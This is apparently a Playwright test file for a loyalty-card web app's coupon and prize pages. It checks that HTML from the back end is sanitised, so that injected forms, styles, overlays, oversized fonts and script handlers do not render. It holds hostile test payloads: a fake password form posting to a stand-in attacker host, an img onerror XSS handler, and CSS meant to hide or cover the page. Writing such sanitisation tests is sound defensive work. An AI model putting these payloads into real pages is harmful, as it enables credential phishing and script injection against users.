import assert from 'node:assert/strict';
import { test } from 'node:test';
import type { Locator } from 'playwright-core';
import { backend, useBrowser } from '../../support/harness';
import { eventually, serveOutsideHosts } from '../../support/app';
import { fixture, fixtureUserLogin, homeReply, neriReloginAnswers } from '../../support/users';
import { HOLDER, coupon, openCoupons } from '../coupons/coupons.pages';
import { answerCatalogue, cataloguePage, reward } from '../wallet/catalogue.pages';

const suite = useBrowser();

const HOSTILE =
  '<form action="https://evil.lumerafandor.test/x"><input type="password" name="pw">' +
  '<button>Accedi</button></form><style>body { display: none }</style>' +
  '<p id="app-root" style="position: fixed; inset: 0; z-index: 99999; color: red">Spesa minima 40 €</p>' +
  '<a href="https://www.lumerafandor.test/regole">Regolamento</a>' +
  '<img src="x" onerror="window.__markupRan = true">';

test('a coupon text of the back end draws no form, style or overlay, and its link opens outside', async () => {
  const home = structuredClone(homeReply) as { vouchers: { minorText: string }[] };
  home.vouchers[0].minorText = HOSTILE;
  await backend.override({ operation: 'AppHomepage', body: home });
  let opened: string[] = [];
  const { page, context } = await suite.open({
    path: '/home',
    storage: { cardName: 'Carta Vantra', ...fixtureUserLogin },
    prepareContext: async (ctx) => {
      opened = await serveOutsideHosts(ctx);
    },
  });
  const text = page.locator('app-main app-home-coupon .testoMinore');
  await text.locator('a').waitFor();
  assert.equal(await text.locator('form, input, button, style, [id]').count(), 0);
  const placed = await text
    .locator('p')
    .evaluate((p) => [getComputedStyle(p).position, p.style.zIndex, p.style.color]);
  assert.deepEqual(placed, ['static', '', 'red']);
  assert.equal(
    await page.evaluate(() => (window as { __markupRan?: boolean }).__markupRan),
    undefined,
  );
  assert.equal(await page.locator('body').isVisible(), true);

  await page.locator('app-main app-splash').waitFor({ state: 'detached' });
  const popup = context.waitForEvent('page');
  await text.locator('a').click();
  await popup;
  await eventually(() => assert.deepEqual(opened, ['https://www.lumerafandor.test/regole']));
  // The link answered the tap alone: the app stays on its page, the coupon detail does not open.
  assert.equal(new URL(page.url()).pathname, '/home');
});

const COVERS = [
  'display:block; margin-top:-400px; width:100vw; height:100vh; background:#fff; opacity:.99',
  'display:block; margin-top:-400px; width:100vw; height:100vh; background:#fff; filter:opacity(.99)',
  'display:block; margin-top:-400px; width:100vw; height:100vh; background:#fff; will-change:transform',
  'display:block; width:100vw; height:100vh; background:#fff; transform:translateY(-400px)',
];

test('a coupon text styled to cover the page leaves the button beside it in reach', async () => {
  const home = structuredClone(homeReply) as { vouchers: { minorText: string }[] };
  home.vouchers[0].minorText =
    COVERS.map((style) => `<span style="${style}">Spesa minima 40 €</span>`).join('') +
    '<img src="https://cdn.lumerafandor.test/a.svg" width="4000" height="4000">';
  await backend.override({ operation: 'AppHomepage', body: home });
  const { page } = await suite.open({
    path: '/home',
    storage: { cardName: 'Carta Vantra', ...fixtureUserLogin },
    prepareContext: async (ctx) => {
      await serveOutsideHosts(ctx);
    },
  });
  const coupon = page.locator('app-main app-home-coupon');
  const text = coupon.locator('.testoMinore');
  await text.locator('img').waitFor({ state: 'attached' });
  await page.locator('app-main app-splash').waitFor({ state: 'detached' });
  const button = coupon.locator('.btnAttiva').first();
  await button.waitFor();
  const reached = await button.evaluate((b) => {
    const r = b.getBoundingClientRect();
    const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
    return hit !== null && b.contains(hit);
  });
  assert.equal(reached, true);
  const [box, picture] = await Promise.all([
    text.evaluate((el) => el.getBoundingClientRect().width),
    text.locator('img').evaluate((el) => el.getBoundingClientRect().width),
  ]);
  assert.ok(picture <= box, `picture ${picture}px in a box of ${box}px`);
});

const HUGE = 'font-size:900px;line-height:0';

/** The text drawn at most at 32px on lines of at least its size, its box within bounds. */
async function assertBounded(box: Locator, neighbour: Locator): Promise<void> {
  await box.locator('span').first().waitFor();
  const drawn = await box.locator('span').evaluateAll((spans) =>
    spans.map((s) => {
      const style = getComputedStyle(s);
      return [parseFloat(style.fontSize), parseFloat(style.lineHeight)];
    }),
  );
  for (const [size, line] of drawn) {
    assert.ok(size <= 32, `font-size ${size}px`);
    assert.ok(line >= size && line <= 3 * size, `line-height ${line}px for ${size}px`);
  }
  const height = await box.evaluate((el) => el.getBoundingClientRect().height);
  assert.ok(height < 200, `the box is ${height}px high`);
  await neighbour.scrollIntoViewIfNeeded();
  const reached = await neighbour.evaluate((n) => {
    const r = n.getBoundingClientRect();
    const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
    return hit !== null && n.contains(hit);
  });
  assert.equal(reached, true, 'the element beside the text stays in reach');
}

test('a coupon detail text of 900px on lines of 0 draws at 32px in its box, the underline kept', async () => {
  neriReloginAnswers(305);
  const detail = fixture('GetCardOpportunityDetail').detail;
  await backend.override({
    operation: 'GetCardOpportunityDetail',
    body: {
      response_code: 0,
      response_message: '',
      detail: {
        ...detail,
        htmlText:
          `<span style="${HUGE}">Spesa minima 40 €</span> ` +
          '<span style="text-decoration: underline">fino al 30/06</span>',
        requiredRules: 'Valido una volta per scontrino.',
      },
    },
  });
  const item = coupon();
  const { page } = await openCoupons(suite, {
    path: '/le-tue-offerte/0',
    storage: {
      ...HOLDER,
      descrTipoSingoloBS: JSON.stringify(item['mArticle']),
      singoloBsEventFromListaBs: item,
    },
  });
  const box = page.locator('app-coupon-detail-view .bs-detail-html');
  await assertBounded(box, page.locator('app-coupon-detail-view .bs-detail-conditions-title'));
  // The browser splits the shorthand into its parts; the line must survive that.
  const underline = await box
    .locator('span', { hasText: 'fino al' })
    .evaluate((s) => getComputedStyle(s).textDecorationLine);
  assert.equal(underline, 'underline');
});

test('a prize description of 900px on lines of 0 draws at 32px in its box', async () => {
  await answerCatalogue({
    rewards: [reward({ code: 1, dexExt: `<span style="${HUGE}">Set di pentole</span>` })],
  });
  const { page } = await cataloguePage(suite, { path: '/cataloghi/catalogo/5/premi/1' });
  await assertBounded(
    page.locator('app-singolo-premio .premio-descrizione'),
    page.locator('app-singolo-premio .premio-descrizione-titolo'),
  );
});

test('every form of a large font is drawn at 32px at most, and margins and paddings stay bounded', async () => {
  const forms = [
    'font-size:90em',
    'font-size:40vw',
    'font-size:calc(100px + 10vw)',
    'font:italic 900px/0 serif',
    'font-size:xxx-large;line-height:40',
    'font-size:2em;line-height:0.1',
  ];
  const home = structuredClone(homeReply) as { vouchers: { minorText: string }[] };
  home.vouchers[0].minorText =
    forms.map((style) => `<span style="${style}">Spesa</span>`).join(' ') +
    '<span style="margin:-400px 0 900px; padding:900px; letter-spacing:900px">x</span>';
  await backend.override({ operation: 'AppHomepage', body: home });
  const { page } = await suite.open({
    path: '/home',
    storage: { cardName: 'Carta Vantra', ...fixtureUserLogin },
    prepareContext: async (ctx) => {
      await serveOutsideHosts(ctx);
    },
  });
  const text = page.locator('app-main app-home-coupon .testoMinore');
  await text.locator('span').first().waitFor();
  const drawn = await text.locator('span').evaluateAll((spans) =>
    spans.map((s) => {
      const style = getComputedStyle(s);
      return {
        size: parseFloat(style.fontSize),
        line: parseFloat(style.lineHeight),
        marginTop: parseFloat(style.marginTop),
        marginBottom: parseFloat(style.marginBottom),
        padding: parseFloat(style.paddingTop),
        letters: parseFloat(style.letterSpacing),
      };
    }),
  );
  for (const { size, line } of drawn.slice(0, forms.length)) {
    assert.ok(size <= 32, `font-size ${size}px`);
    assert.ok(line >= size && line <= 3 * size, `line-height ${line}px for ${size}px`);
  }
  const spaced = drawn[forms.length];
  assert.deepEqual(
    [spaced.marginTop, spaced.marginBottom, spaced.padding],
    [0, 32, 32],
    'margins and paddings',
  );
  assert.ok(spaced.letters <= 8, `letter-spacing ${spaced.letters}px`);
});
